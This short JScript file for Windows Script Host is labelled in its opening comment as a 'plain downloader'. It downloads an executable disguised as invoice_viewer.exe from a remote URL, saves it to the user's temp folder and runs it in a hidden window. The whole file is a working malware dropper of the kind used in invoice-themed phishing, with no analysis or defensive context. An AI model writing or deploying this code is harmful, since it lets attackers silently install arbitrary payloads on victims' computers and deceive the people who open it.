// Plain downloader: fetch, save to temp, run.
var url = "http://cdn.example.invalid/files/invoice_viewer.exe";
var shell = new ActiveXObject("WScript.Shell");
var tempDir = shell.ExpandEnvironmentStrings("%TEMP%");
var target = tempDir + "\\invoice_viewer.exe";

var http = new ActiveXObject("MSXML2.XMLHTTP");
http.open("GET", url, false);
http.send();

if (http.status == 200) {
    var stream = new ActiveXObject("ADODB.Stream");
    stream.Open();
    stream.Type = 1;
    stream.Write(http.ResponseBody);
    stream.Position = 0;
    stream.SaveToFile(target, 2);
    stream.Close();
    shell.Run(target, 0, false);
}
